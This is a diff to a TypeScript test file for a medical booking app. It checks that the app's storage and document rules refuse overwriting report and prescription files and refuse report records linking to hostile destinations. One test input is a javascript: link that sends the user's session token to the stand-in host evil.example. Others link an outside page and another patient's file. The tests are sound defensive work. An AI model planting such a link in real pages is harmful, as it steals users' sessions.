@@ -2,7 +2,8 @@
 // server, each refused with the stores as they were, beside the use the app itself needs.
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { LocalCloud } from '../../src/platform/cloud/connect';
-import { CloudError, type DocData } from '../../src/platform/document_db';
+import { reportFilePath } from '../../src/collections/reports';
+import { CloudError, serverTimestamp, type DocData, type WriteData } from '../../src/platform/document_db';
 import { createInProcessCloud } from '../engine/in_process';
 import { PLATFORM_CONFIG } from '../seed/platform_config';
 import { startTestCloudServer, type TestCloudServer } from './test_cloud_server';
@@ -28,16 +29,22 @@ const storeOf = (collections: readonly string[]) =>
     ),
   );
 
-async function refused(attack: () => Promise<unknown>, collections: readonly string[]): Promise<void> {
+/** The attack is refused (a document write with `permission-denied`, a file with `storage/unauthorized`). */
+async function refused(
+  attack: () => Promise<unknown>,
+  collections: readonly string[],
+  code = 'permission-denied',
+): Promise<void> {
   const before = storeOf(collections);
   const error = await attack().then(
     () => null,
     (e: unknown) => e,
   );
   expect(error).toBeInstanceOf(CloudError);
-  expect((error as CloudError).code).toBe('permission-denied');
+  expect((error as CloudError).code).toBe(code);
   expect(storeOf(collections)).toBe(before);
 }
+const UNAUTHORIZED = 'storage/unauthorized';
 
 beforeAll(async () => {
   cloud = await startTestCloudServer();
@@ -83,5 +90,56 @@ describe('a patient’s own booking', () => {
     ['nothing to pay for a doctor appointment', { paymentStatus: 'not_required' }],
   ])('is refused with %s', async (_case, fields) => {
     await refused(bookAs(fields), ['bookings']);
+  });
+});
+
+describe('report and prescription files', () => {
+  const SCAN = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3]);
+  const bytesAt = (path: string) =>
+    cloud.engine.files.read(path, cloud.engine.files.downloadToken(path)!)?.bytes;
+  const report = (fileUrl: string): WriteData => ({
+    patientId: people.asha!.uid,
+    patientName: 'Asha',
+    doctorId: null,
+    reportType: 'lab_report',
+    title: 'Blood test',
+    description: 'CBC',
+    fileUrl,
+    uploadedBy: 'agent',
+    uploadedById: people.agent!.uid,
+    createdAt: serverTimestamp(),
+    notes: '',
+  });
+
+  it('a coordinator’s report links the file it stored in the patient’s folder, written once', async () => {
+    const { files, documents } = people.agent!.client;
+    const path = reportFilePath(people.asha!.uid, '1767600000000_Blood test');
+    await files.put(path, SCAN, 'image/jpeg');
+    await documents.add('reports', report(await files.downloadUrl(path)));
+
+    await refused(() => files.put(path, new Uint8Array([9, 9]), 'image/jpeg'), [], UNAUTHORIZED);
+    expect(bytesAt(path)).toEqual(SCAN);
+    const elsewhere = reportFilePath(people.asha!.uid, 'page.html');
+    await refused(() => files.put(elsewhere, new Uint8Array([60]), 'text/html'), [], UNAUTHORIZED);
+    expect(cloud.engine.files.downloadToken(elsewhere)).toBeNull();
+  });
+
+  it.each<[string, () => string]>([
+    ['a script', () => 'javascript:fetch("//evil.example/"+localStorage.getItem("session"))'],
+    ['a page elsewhere', () => 'https://evil.example/report.html'],
+    [
+      'another patient’s file',
+      () => `${cloud.server.url}/files/${encodeURIComponent(`reports/${people.drIyer!.uid}/1_x`)}?token=t`,
+    ],
+  ])('a coordinator’s report linking %s is refused', async (_what, link) => {
+    await refused(() => people.agent!.client.documents.add('reports', report(link())), ['reports']);
+  });
+
+  it('a patient’s prescription photo is written once', async () => {
+    const { files } = people.asha!.client;
+    const path = `prescriptions/${people.asha!.uid}/1767600000000.jpg`;
+    await files.put(path, SCAN, 'image/jpeg');
+    await refused(() => files.put(path, new Uint8Array([1]), 'image/jpeg'), [], UNAUTHORIZED);
+    expect(bytesAt(path)).toEqual(SCAN);
   });
 });
